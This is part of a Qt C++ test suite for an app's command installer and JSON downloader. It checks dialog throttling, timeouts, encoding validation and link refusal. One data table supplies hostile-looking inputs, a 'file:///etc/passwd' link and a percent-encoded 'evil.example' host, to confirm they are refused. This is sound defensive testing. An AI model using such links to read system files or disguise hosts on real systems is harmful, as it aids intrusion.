        QCOMPARE(told, 1);

        // The four arrive: one dialog shows, three wait, and nothing else was fetched.
        QTRY_COMPARE_WITH_TIMEOUT(dialogs.waiting(), DialogInstallConfirmation::kMostWaiting,
                                  10000);
        // Once every file arrived, one dialog is open, no download runs, and the servers saw
        // exactly places connections.
        QVERIFY(openInstallDialog());
        QCOMPARE(installer.downloading(), 0);
        QCOMPARE(connections(), places);
        int mostOpen = 0; // at least the most open at once across all servers
        for (const auto& server : servers)
            mostOpen += server->mostOpen();
        // Summing each server's peak bounds the true peak across all servers from above, so a sum
        // within places proves no more than places were ever open together.
        QVERIFY2(mostOpen <= places, qPrintable(QString::number(mostOpen)));
        QCOMPARE(told, 1);
        QVERIFY(notices_.isEmpty()); // the notice is the confirmation's

        // While all places are taken, a link is declined unfetched; a dialog
        // has come up since the crowd was told of, so the user is told again.
        installFrom(1000);
        QCOMPARE(installer.downloading(), 0);
        QCOMPARE(told, 2);
        // An answer brings up the next offer; its place takes one more link.
        openInstallDialog()->reject();
        // Rejecting brings the next waiting offer onto the screen, freeing one waiting place.
        QCOMPARE(dialogs.waiting(), DialogInstallConfirmation::kMostWaiting - 1);
        // Link 1001 takes the freed place and starts downloading. 1002 finds the places full again
        // and is declined, which is the third telling.
        installFrom(1001);
        installFrom(1002);
        QCOMPARE(installer.downloading(), 1);
        QCOMPARE(told, 3);
        QTRY_COMPARE_WITH_TIMEOUT(dialogs.waiting(), DialogInstallConfirmation::kMostWaiting,
                                  10000);
        // Only one more connection shows that 1002 was never fetched; the new file fills the queue
        // back up.
        QCOMPARE(connections(), places + 1);
        // Every offer was left open or rejected, so neither store changed.
        verifyStoresKeptAndAdded({}, {});
    }

    // Crowds of links whose files never become offers (here every download
    // fails): each crowd is told once, saying that downloads took the places
    // (no dialog is open), also a crowd that comes long after the first ended.
    // Links declined a few seconds apart belong to one crowd.
    void eachCrowdOfLinksIsToldOnce() {
        // Every link fetches a 404 HTML page, so each download ends in an InvalidJSON notice and
        // never becomes an offer.
        server_->serve(QStringLiteral("/gone.json"), page("<h1>Not Found</h1>", 404));
        using Crowd = DialogInstallConfirmation::Crowd;
        QList<Crowd> told;
        // The environment's clock is passed in so the test controls the time between declined
        // links.
        DialogInstallConfirmation dialogs([&told](Crowd crowd) { told.append(crowd); },
                                          env_->clock.get());
        CommandInstaller installer(
            network_, *searchCommands_, *scriptCommands_, dialogs,
            [this](const blinkpost::NotificationConfiguration& notice) { notices_.append(notice); },
            10s);
        // Installs twenty links, advancing the clock by secondsApart after each one.
        const auto crowd = [&installer, this](double secondsApart) {
            for (int link = 0; link < 20; ++link) {
                installer.install(InstallType::Search,
                                  *lenientURL(server_->url(QStringLiteral("/gone.json"))));
                env_->clock->advance(secondsApart);
            }
        };

        const int places = 1 + DialogInstallConfirmation::kMostWaiting;
        // With no time between them, the first places links download and the rest form one crowd.
        // No dialog is open, so the crowd is told as downloads under way.
        crowd(0);
        QCOMPARE(installer.downloading(), places);
        QCOMPARE(told, QList<Crowd>{Crowd::DownloadsUnderWay});
        QTRY_COMPARE_WITH_TIMEOUT(installer.downloading(), 0, 10000);
        // There is one failure notice per download, and no dialog ever opened.
        QCOMPARE(notices_.size(), places); // each download's failure
        QVERIFY(!openInstallDialog());

        // A long gap comes before the second crowd; the expected second telling shows it is not
        // merged with the first.
        env_->clock->advance(70);
        // Links half a crowd pause apart still count as one crowd, told once more rather than once
        // per link.
        crowd(DialogInstallConfirmation::kCrowdPause.count() / 2.0);
        QCOMPARE(installer.downloading(), places);
        QCOMPARE(told, (QList<Crowd>{Crowd::DownloadsUnderWay, Crowd::DownloadsUnderWay}));
        QTRY_COMPARE_WITH_TIMEOUT(installer.downloading(), 0, 10000);
        // Only places links were fetched in each crowd; the others were declined unfetched.
        QCOMPARE(server_->requests(QStringLiteral("/gone.json")), 2 * places);
        verifyStoresKeptAndAdded({}, {});
    }

    // What the caller reads from an accepted answer is read on a worker
    // thread, before the completion gets the text on the main thread; an
    // answer that is refused is not read.
    void downloadReadsAcceptedAnswersOnAWorker_data() {
        QTest::addColumn<LoopbackHttpServer::Response>("response");
        QTest::addColumn<bool>("accepted");
        QTest::newRow("command") << json(kScriptJSON) << true;
        QTest::newRow("html page") << page("<html></html>") << false;
        QTest::newRow("bad utf-8") << json("{\"name\":\"\xff\"}") << false;
    }
    void downloadReadsAcceptedAnswersOnAWorker() {
        QFETCH(LoopbackHttpServer::Response, response);
        QFETCH(bool, accepted);
        server_->serve(QStringLiteral("/c.json"), response);
        Download download(network_, 10s);
        // The reader callback runs on a worker thread while the test thread reads these counters,
        // so they are atomic.
        std::atomic<QThread*> readOn = nullptr;
        std::atomic<int> reads = 0;
        QString read;
        std::optional<QString> delivered;
        int completions = 0;
        bool readBeforeCompletion = false;
        // The completion gets the decoded text or nothing, a failure text and a host. The last
        // argument is a reader called with accepted text before the completion runs.
        download.downloadJSON(
            *lenientURL(server_->url(QStringLiteral("/c.json"))),
            [&](const std::optional<QString>& text, const std::optional<QString>&, const QString&) {
                ++completions;
                delivered = text;
                // Records at the moment of completion whether the reader had already run for an
                // accepted answer, or had not run for a refused one.
                readBeforeCompletion = reads == (accepted ? 1 : 0);
            },
            [&](const QString& text) {
                readOn = QThread::currentThread();
                read = text;
                ++reads;
            });
        QTRY_COMPARE_WITH_TIMEOUT(completions, 1, 10000);
        QVERIFY(readBeforeCompletion);
        QCOMPARE(reads.load(), accepted ? 1 : 0);
        QCOMPARE(delivered.has_value(), accepted);
        if (accepted) {
            // The reader ran off the main thread, saw the decoded file, and got the same text the
            // completion delivered.
            QVERIFY(readOn.load() != QThread::currentThread());
            QCOMPARE(read, QString::fromUtf8(kScriptJSON));
            QCOMPARE(*delivered, read);
        }
    }

    // A refused connection reports the network's own error text, not one of the generic
    // download-failure descriptions.
    void refusedConnection() {
        install(InstallType::Search, LoopbackHttpServer::refusingURL(QStringLiteral("/c.json")));
        QTRY_COMPARE_WITH_TIMEOUT(notices_.size(), 1, 10000);
        QCOMPARE(notices_.first().title, QStringLiteral("Installed Error"));
        QVERIFY(!notices_.first().message.isEmpty());
        QVERIFY(notices_.first().message != kindText(DownloadError::UnknownError));
        QVERIFY(notices_.first().message != kindText(DownloadError::InvalidJSON));
        verifyStoresKeptAndAdded({}, {});
    }

    void slowServerPastTheTimeout() {
        // Replaces init's installer with one that times out after 300 ms. The silent reply never
        // answers, so the timeout is the only way the download ends.
        makeInstaller(300ms);
        LoopbackHttpServer::Response silent;
        silent.silent = true;
        server_->serve(QStringLiteral("/slow.json"), silent);
        install(InstallType::Search, server_->url(QStringLiteral("/slow.json")));
        QTRY_COMPARE_WITH_TIMEOUT(notices_.size(), 1, 10000);
        // The notice uses Download's own time-out text, and the request reached the server exactly
        // once.
        QCOMPARE(noticeLines(), QStringList{"Installed Error|" + Download::timedOutDescription()});
        QCOMPARE(server_->requests(QStringLiteral("/slow.json")), 1);
        verifyStoresKeptAndAdded({}, {});
    }

    // isJSON accepts only a single object or array, with whitespace around it allowed. Scalars,
    // null, empty text, markup, two values and cut-off text are refused.
    void isJSON_data() {
        QTest::addColumn<QString>("text");
        QTest::addColumn<bool>("expected");
        QTest::newRow("object") << "{\"a\":1}" << true;
        QTest::newRow("array") << "[1,2]" << true;
        QTest::newRow("spaced object") << " \n{ }\t" << true;
        QTest::newRow("number") << "42" << false;
        QTest::newRow("string") << "\"x\"" << false;
        QTest::newRow("null") << "null" << false;
        QTest::newRow("empty") << "" << false;
        QTest::newRow("html") << "<html></html>" << false;
        QTest::newRow("two values") << "{}{}" << false;
        QTest::newRow("cut") << "{\"a\":" << false;
    }
    void isJSON() {
        QFETCH(QString, text);
        QFETCH(bool, expected);
        QCOMPARE(Download::isJSON(text), expected);
    }

    // decodeBody returns nothing for malformed UTF-8, including truncated sequences and encoded
    // surrogates. It drops a UTF-8 or UTF-16 mark, and turns an empty body into an empty string
    // rather than nothing.
    void decodeBody_data() {
        QTest::addColumn<QByteArray>("body");
        QTest::addColumn<std::optional<QString>>("expected");
        QTest::newRow("utf-8") << QByteArray("{\"a\":\"é\"}")
                               << std::optional<QString>("{\"a\":\"é\"}");
        QTest::newRow("utf-8 bom dropped")
            << QByteArray("\xef\xbb\xbf[]") << std::optional<QString>("[]");
        // The length 6 is given because the bytes contain zeros, at which a plain C string would
        // end.
        QTest::newRow("utf-16 big endian")
            << QByteArray("\xfe\xff\x00[\x00]", 6) << std::optional<QString>("[]");
        QTest::newRow("invalid byte") << QByteArray("[\"\xff\"]") << std::optional<QString>();
        QTest::newRow("truncated sequence") << QByteArray("[\"\xc3\"]") << std::optional<QString>();
        QTest::newRow("encoded surrogate")
            << QByteArray("[\"\xed\xa0\x80\"]") << std::optional<QString>();
        QTest::newRow("empty") << QByteArray() << std::optional<QString>(QString());
    }
    void decodeBody() {
        QFETCH(QByteArray, body);
        QFETCH(std::optional<QString>, expected);
        QCOMPARE(Download::decodeBody(body), expected);
    }

    // Links that are fetched from nowhere, and what the notice says of them:
    // a host in other characters is refused as a host, whether the link came
    // percent-encoded or raw, not passed off as a bad answer.
    void downloadRefusesLinksLater_data() {
        QTest::addColumn<QString>("link");
        QTest::addColumn<int>("reason");
        // A file link fails as InvalidJSON. A host that is not plain ASCII, whether
        // percent-encoded or raw, is refused as a host, and so is an ASCII host written with
        // percent escapes.
        QTest::newRow("file link") << "file:///etc/passwd" << int(DownloadError::InvalidJSON);
        QTest::newRow("percent-encoded host")
            << "https://%E4%BE%8B.example/c.json" << int(DownloadError::HostRefused);
        QTest::newRow("raw host in other characters")
            << "https://\u4f8b.example/c.json" << int(DownloadError::HostRefused);
        QTest::newRow("percent-encoded ascii host")
            << "https://%65vil.example/c.json" << int(DownloadError::HostRefused);
    }
    void downloadRefusesLinksLater() {
        QFETCH(QString, link);
        QFETCH(int, reason);
        QNetworkAccessManager network;
        Download download(network, 1s);
        std::optional<QString> error;
        const std::optional<UrlComponents> url = lenientURL(link);
        QVERIFY(url);
        download.downloadJSON(*url, [&error](const std::optional<QString>&,
                                             const std::optional<QString>& failure,
                                             const QString&) { error = failure; });
        QVERIFY(!error); // never inside the call
        // The failure arrives later through the event loop and carries the row's error
        // description.
        QTRY_COMPARE(error, std::optional<QString>(kindText(DownloadError(reason))));
    }

    // The silent reply keeps the request open. Leaving the block destroys the Download after the
    // server saw the request, and the wait shows the completion is never called afterwards.
    void destroyedDownloadDropsItsCompletion() {
        LoopbackHttpServer::Response silent;
        silent.silent = true;
        server_->serve(QStringLiteral("/slow.json"), silent);
        QNetworkAccessManager network;
        // A manager of its own, set to connect directly like network_, so the request reaches the
        // loopback server.
        network.setProxy(QNetworkProxy::NoProxy);
        int calls = 0;
        {
            Download download(network, 10s);
            download.downloadJSON(*lenientURL(server_->url(QStringLiteral("/slow.json"))),
                                  [&calls](const auto&, const auto&, const auto&) { ++calls; });
            QTRY_COMPARE(server_->requests(QStringLiteral("/slow.json")), 1);
        }
        QTest::qWait(100);
        QCOMPARE(calls, 0);
    }

private:
    /// The real file-backed synced store at `file` in place of the fake, with
    /// stores and an installer made over it.
    void useFileStore(const QString& file) {
        // The installer was made from the stores, so it goes first. Both stores are dropped before
        // the synced service is replaced, so the new ones read the file store.
        installer_.reset();
        scriptCommands_.reset();
        searchCommands_.reset();
        // Copies the current services and changes only the synced key-value store, keeping the
        // rest of the test environment.
        platform::Services services = platform::currentServices();
        services.syncedKeyValues =
            std::make_shared<platform::linux_impl::JsonFileKeyValueStore>(file, env_->output);
        platform::installServices(services);
        searchCommands_ = SearchCommandStore::create();
        scriptCommands_ = ScriptCommandStore::create();
        makeInstaller(10s);
    }

    void makeInstaller(std::chrono::milliseconds timeout) {
        // Resetting first destroys the old installer before the new one is made over the same
        // stores and confirmation.
        installer_.reset();
        installer_ = std::make_unique<CommandInstaller>(
            network_, *searchCommands_, *scriptCommands_, *confirmation_,
            [this](const blinkpost::NotificationConfiguration& notice) { notices_.append(notice); },
            timeout);
    }

    void install(InstallType type, const QString& link) {
        // A failed QVERIFY in a helper records the failure for the slot and returns from the
        // helper only, so nothing is installed when the link does not parse.
        const std::optional<UrlComponents> url = lenientURL(link);
        QVERIFY(url);
        installer_->install(type, *url);
    }

    QStringList noticeLines() const {
        // Joins title and message with "|", the form the expected strings use.
        QStringList lines;
        for (const auto& notice : notices_)
            lines.append(notice.title + "|" + notice.message);
        return lines;
    }

    /// The user's commands are all still there, unchanged and first, followed
    /// by exactly the commands named, each with a fresh identity; and the
    /// synced store holds the same list.
    void verifyStoresKeptAndAdded(const QStringList& searches, const QStringList& scripts) {
        const QList<SearchCommand> searchItems = searchCommands_->items();
        // The prefix comparison shows the seeded commands are still first and unchanged; the
        // remaining items are the added ones, checked by name and order.
        QCOMPARE(searchItems.mid(0, originalSearch_.size()), originalSearch_);
        QStringList addedSearchNames;
        for (const SearchCommand& item : searchItems.mid(originalSearch_.size())) {
            addedSearchNames.append(item.name);
            // Each added command must have a new identifier, never the one written in the command
            // files.
            QVERIFY(item.identifier != QLatin1String("11111111-2222-3333-4444-555555555555"));
        }
        QCOMPARE(addedSearchNames, searches);

        const QList<AppleScriptCommand> scriptItems = scriptCommands_->items();
        QCOMPARE(scriptItems.mid(0, originalScripts_.size()), originalScripts_);
        QStringList addedScriptNames;
        for (const AppleScriptCommand& item : scriptItems.mid(originalScripts_.size())) {
            addedScriptNames.append(item.name);
            QVERIFY(item.identifier != QLatin1String("11111111-2222-3333-4444-555555555555"));
        }
        QCOMPARE(addedScriptNames, scripts);

        // What the next process would load.
        QCOMPARE(SearchCommandStore::create()->items(), searchItems);
        QCOMPARE(ScriptCommandStore::create()->items(), scriptItems);
    }

    // An optional, so init can build a fresh environment and cleanup can destroy it.
    std::optional<TestEnvironment> env_;
    std::unique_ptr<SearchCommandStore> searchCommands_;
    std::unique_ptr<ScriptCommandStore> scriptCommands_;
    QList<SearchCommand> originalSearch_;
    QList<AppleScriptCommand> originalScripts_;
    std::unique_ptr<LoopbackHttpServer> server_;
    std::unique_ptr<RecordingConfirmation> confirmation_;
    // One network manager for the whole object, whose proxy the redirects rows change and init
    // resets.
    QNetworkAccessManager network_;
    std::unique_ptr<CommandInstaller> installer_;
    // Receives every notification from any installer made with the class's lambda, including those
    // in the flood and crowd slots.
    QList<blinkpost::NotificationConfiguration> notices_;
};

// QTEST_MAIN builds the application object and runs each private slot, calling init before and
// cleanup after it, and each _data slot before its test.
QTEST_MAIN(CommandInstallerTest)
#include "tst_command_installer.moc"
